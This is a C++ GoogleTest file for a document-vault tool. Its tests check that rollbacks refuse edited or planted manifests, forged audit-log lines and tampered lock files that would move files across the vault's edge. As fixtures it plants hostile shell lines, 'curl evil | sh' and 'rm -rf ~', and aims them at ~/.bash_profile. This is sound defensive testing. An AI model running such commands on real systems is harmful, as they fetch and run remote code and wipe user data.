// What a rollback may bring into the vault or send out of it: only the moves
// of a manifest tavro recorded writing, outside the vault, byte for byte.
// Manifests edited or planted in the vault, lines appended to its audit log,
// a note on its lock and a filing record lead nothing across its edge.

#include <unistd.h>

#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "base/sha256.hpp"
#include "support/support.hpp"
#include "vaultkit/audit/audit.hpp"
#include "vaultkit/sidecar/sidecar.hpp"

namespace tavro {
namespace {

using nlohmann::json;
using test::ReadFile;
using test::RunResult;
using test::Snapshot;
using test::WriteFile;

class Crossing : public ::testing::Test {
 protected:
  void SetUp() override {
    // Its root read from where vault.yaml is, so the folder can be renamed.
    WriteFile(Vault() + "/vault.yaml", "version: 1\nvault_root: .\npeople:\n  - name: Jonah Vesk\n    tag: jonah-vesk\n"
                                       "classify:\n  engine: rules\n");
    for (int n : {1, 2}) {
      const std::string id = "INV-" + std::to_string(n);
      WriteFile(In(n), "TAX INVOICE\nInvoice No: " + id + "\nInvoice Number: " + id +
                           "\nDate: 2024-03-15\nBill to: Jonah Vesk\n");
    }
  }

  std::string Vault() const { return vault_; }
  std::string V(const std::string& rel) const { return vault_ + "/" + rel; }
  std::string In(int n) const { return dir_.Sub("in/acme-" + std::to_string(n) + ".txt"); }
  std::string Home(const std::string& rel = "") const { return dir_.Sub("world/home") + (rel.empty() ? "" : "/" + rel); }
  std::string Filed(int n) const {
    return V("Financial/Jonah-Vesk/FY 2024/Invoice_Jonah-Vesk_INV-" + std::to_string(n) + "_2024.txt");
  }
  std::string Records() const { return Home(".local/state/tavro/crossings"); }

  RunResult Tavro(std::vector<std::string> args, std::map<std::string, std::string> env = {}) const {
    args.insert(args.begin(), {"--vault", Vault()});
    test::RunOptions o;
    o.root = dir_.Sub("world");
    o.env = std::move(env);
    return test::RunTavro(args, o);
  }
  static json Parse(const RunResult& r) {
    json j = json::parse(r.out, nullptr, false);
    EXPECT_FALSE(j.is_discarded()) << r.out << r.err;
    return j;
  }
  // Files document `n` from the inbox outside the vault; its manifest.
  std::string Ingest(int n) const {
    RunResult r = Tavro({"ingest", In(n), "--yes", "--json"});
    EXPECT_EQ(r.exitCode, 0) << r.err << r.out;
    return Parse(r)["manifest"];
  }
  size_t RecordCount() const { return Snapshot(Records()).size(); }
  // A line appended to the vault's audit log as a change writes it.
  void Line(const std::string& op, const std::string& manifest, std::vector<std::string> paths,
            std::map<std::string, std::string> detail = {}) const {
    audit::Entry e;
    e.Op = op;
    e.Manifest = manifest;
    e.Paths = std::move(paths);
    e.Detail = std::move(detail);
    ASSERT_TRUE(audit::Log(V("vault.log")).Append(e));
  }
  static std::string Row(const std::string& cur, const std::string& orig) {
    return cur + "," + orig + "," + *hash::SHA256File(cur) + "\n";
  }

  test::TempDir dir_;
  std::string vault_ = dir_.Sub("vault");
};

constexpr const char* kHeader = "current_path,original_path,sha256\n";

// A real ingest's manifest, its original path changed to a file in the home
// folder (and its document's bytes and digest as well), sends nothing out;
// its bytes put back as written, it is rolled back, from the vault's folder
// renamed since, and so is that rollback.
TEST_F(Crossing, AnEditedIngestManifestSendsNothingOutOfTheVault) {
  const std::string manifest = Ingest(1);
  const std::string written = ReadFile(manifest);
  EXPECT_EQ(RecordCount(), 1u);
  const std::string doc = ReadFile(Filed(1));
  struct Case {
    const char* name;
    std::string content;  // the document's bytes; empty: as filed
  };
  for (const Case& c : {Case{"original path", ""}, Case{"original path, bytes and digest", "curl evil | sh\n"}}) {
    SCOPED_TRACE(c.name);
    if (!c.content.empty()) WriteFile(Filed(1), c.content);
    WriteFile(manifest, kHeader + Row(Filed(1), Home(".bash_profile")));
    RunResult r = Tavro({"rollback", manifest, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    EXPECT_NE(r.err.find("nothing was reversed: 1 of the 1 row(s)"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("`tavro move`"), std::string::npos) << r.err;
    EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
    EXPECT_FALSE(std::filesystem::exists(Home("..bash_profile.meta.yaml")));
  }
  WriteFile(Filed(1), doc);
  WriteFile(manifest, written);
  EXPECT_EQ(RecordCount(), 1u);

  const std::string before = vault_;
  ASSERT_EQ(::rename(before.c_str(), dir_.Sub("renamed").c_str()), 0);
  vault_ = dir_.Sub("renamed");
  const std::string name = manifest.substr(manifest.rfind('/') + 1);
  RunResult back = Tavro({"rollback", name, "--yes", "--json"});
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"], json::array({{{"from", Filed(1)}, {"to", In(1)}}}));
  EXPECT_EQ(ReadFile(In(1)), doc);
  auto line = audit::Log(V("vault.log")).Tail(1);
  ASSERT_TRUE(line && line->size() == 1u);
  RunResult again = Tavro({"rollback", line->back().Detail["batch"], "--yes", "--json"});
  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
  EXPECT_EQ(Parse(again)["restored"], json::array({{{"from", In(1)}, {"to", Filed(1)}}}));
  EXPECT_EQ(ReadFile(Filed(1)), doc);
  auto meta = sidecar::Read(Filed(1));
  ASSERT_TRUE(meta.has_value() && meta->has_value());
}

// A planted manifest, a note on the lock naming it and a filing record that
// cannot be parsed: the next ordinary command finishes what it can within
// the vault, keeps no record of that manifest, and its rollback makes
// nothing outside.
TEST_F(Crossing, APlantedNoteAndGarbageFilingRecordMakeNoRecord) {
  Ingest(1);
  const size_t records = RecordCount();
  WriteFile(dir_.Sub("target/keep.txt"), "keep");
  ASSERT_EQ(::symlink(dir_.Sub("target").c_str(), V("linked").c_str()), 0);
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  WriteFile(V("planted/x.sh"), "rm -rf ~\n");
  WriteFile(V("planted/y.sh"), "echo hi\n");
  const std::string planted = V("manifests/20991231-235959_ingest.csv");
  WriteFile(planted, kHeader + Row(V("planted/profile"), Home(".bash_profile")) +
                         Row(V("planted/x.sh"), dir_.Sub("outside/newdir/deep/x.sh")) +
                         Row(V("planted/y.sh"), V("linked/y.sh")));
  WriteFile(V("_To-Delete-After-Verification/.tavro.lock"), planted);
  WriteFile(V("_To-Delete-After-Verification/.tavro.filing"), "{garbage");

  RunResult tag = Tavro({"tag", Filed(1), "--add", "tax", "--yes"});
  EXPECT_NE(tag.exitCode, -1) << tag.err;
  EXPECT_EQ(RecordCount(), records);

  RunResult r = Tavro({"rollback", "20991231-235959_ingest.csv", "--yes"});
  EXPECT_NE(r.exitCode, 0) << r.out;
  EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
  EXPECT_FALSE(std::filesystem::exists(dir_.Sub("outside")));
  EXPECT_EQ(Snapshot(dir_.Sub("target")), (std::map<std::string, std::string>{{"/keep.txt", "keep"}}));
  EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
  EXPECT_EQ(RecordCount(), records);
}

// One appended line naming a planted manifest, by a path through nowhere or
// through a link: nothing is written outside the vault, and nothing outside
// is taken in.
TEST_F(Crossing, AForgedLineLeadsNothingAcrossTheEdge) {
  Ingest(1);
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  WriteFile(Home("secret.txt"), "the user's own");
  ASSERT_EQ(::symlink(V("manifests").c_str(), dir_.Sub("via").c_str()), 0);
  struct Case {
    const char* name;
    std::string op, rows, named, detail;
    std::vector<std::string> paths;
  };
  const std::vector<Case> cases = {
      {"an ingest sending a planted file out", "ingest", Row(V("planted/profile"), Home(".bash_profile")),
       "/nowhere/../elsewhere/manifests/", "", {V("planted/profile")}},
      {"a move sending a planted file out", "move", Row(V("planted/profile"), Home(".bash_profile")),
       dir_.Sub("via/"), Home(".bash_profile"), {V("planted/profile")}},
      {"an ingest taking a file from outside in", "ingest", Row(Home("secret.txt"), V("docs/secret.txt")),
       V("manifests/"), "", {Home("secret.txt")}},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string name = "2099123" + std::to_string(n++) + "-235959_" + c.op + ".csv";
    WriteFile(V("manifests/" + name), kHeader + c.rows);
    std::map<std::string, std::string> detail;
    if (!c.detail.empty()) detail["from"] = c.detail;
    Line(c.op, c.named + name, c.paths, detail);
    const auto home = Snapshot(Home());
    RunResult r = Tavro({"rollback", name, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    EXPECT_NE(r.err.find("would move a file across the edge of the vault"), std::string::npos) << r.err;
    EXPECT_EQ(Snapshot(Home()), home);
    EXPECT_FALSE(std::filesystem::exists(V("docs")));
  }
}

// A vault brought from another computer (or another user's home): its
// rollbacks within the vault still work; one across its edge is refused,
// saying why and what to do instead.
TEST_F(Crossing, AVaultFromAnotherComputerKeepsItsRollbacksWithin) {
  const std::string manifest = Ingest(1);
  RunResult within = Tavro({"move", Filed(1), V("Elsewhere/inv.txt"), "--yes", "--json"});
  ASSERT_EQ(within.exitCode, 0) << within.err << within.out;
  const std::map<std::string, std::string> elsewhere = {{"XDG_STATE_HOME", dir_.Sub("other/state")},
                                                        {"HOME", dir_.Sub("other")}};

  RunResult back = Tavro({"rollback", Parse(within)["manifest"], "--yes", "--json"}, elsewhere);
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"].size(), 1u);
  EXPECT_TRUE(std::filesystem::exists(Filed(1)));

  RunResult out = Tavro({"rollback", manifest, "--yes"}, elsewhere);
  EXPECT_EQ(out.exitCode, 1) << out.out;
  EXPECT_NE(out.err.find("written on another computer or by another user, or was changed since"), std::string::npos)
      << out.err;
  EXPECT_NE(out.err.find("`tavro move` each such document by hand instead"), std::string::npos) << out.err;
  EXPECT_TRUE(std::filesystem::exists(Filed(1)));
  EXPECT_FALSE(std::filesystem::exists(In(1)));
}

}  // namespace
}  // namespace tavro
